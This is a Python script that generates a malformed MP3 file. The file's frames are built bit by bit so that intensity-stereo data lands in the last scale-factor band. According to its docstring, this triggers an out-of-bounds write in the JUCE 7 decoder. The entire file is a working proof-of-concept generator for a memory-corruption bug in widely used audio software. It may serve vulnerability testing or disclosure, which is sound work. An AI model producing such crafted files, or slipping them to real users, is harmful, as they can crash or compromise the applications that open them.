#!/usr/bin/env python3
"""Writes MPEG-1 Layer III frames whose right channel ends in the last scale-factor band
under intensity stereo: a decoder that does not bound that band (JUCE 7's) writes past its
576-line spectrum. Usage: make-intensity-stereo-mp3.py OUT.mp3"""
import sys


class Bits:
    def __init__(self):
        self.bits = []

    def put(self, value, count):
        self.bits += [(value >> (count - 1 - i)) & 1 for i in range(count)]

    def bytes(self, size):
        bits = self.bits + [0] * (size * 8 - len(self.bits))
        return bytes(int("".join(map(str, bits[i:i + 8])), 2) for i in range(0, size * 8, 8))


FRAME_BYTES = 417  # 128 kbit/s at 44,100 Hz, no padding
# 143 quadruples coded as zero in count1 table B ("1111"), then one whose last line
# (line 575, band 21) is set ("1110") with a positive sign bit.
RIGHT_BITS = 143 * 4 + 4 + 1


def granule(side, part23, count1table):
    side.put(part23, 12)  # part2_3_length
    side.put(0, 9)  # big_values: everything lies in the count1 region
    side.put(210, 8)  # global_gain
    side.put(0, 4)  # scalefac_compress: no scale-factor bits, all zero (never 7)
    side.put(0, 1)  # window_switching_flag: long blocks
    side.put(0, 15)  # table_select x 3
    side.put(0, 4)  # region0_count
    side.put(0, 3)  # region1_count
    side.put(0, 3)  # preflag, scalefac_scale, count1table_select below
    side.bits[-1] = count1table


def frame():
    head = bytes([0xFF, 0xFB, 0x90, 0x50])  # MPEG-1 Layer III, joint stereo, intensity on
    side = Bits()
    side.put(0, 9)  # main_data_begin
    side.put(0, 3)  # private bits
    side.put(0, 8)  # scfsi of both channels
    for _ in range(2):
        granule(side, 0, 0)
        granule(side, RIGHT_BITS, 1)
    main = Bits()
    for _ in range(2):
        for _ in range(143):
            main.put(0b1111, 4)
        main.put(0b1110, 4)
        main.put(0, 1)
    return head + side.bytes(32) + main.bytes(FRAME_BYTES - 36)


if __name__ == "__main__":
    with open(sys.argv[1], "wb") as out:
        out.write(frame() * 24)
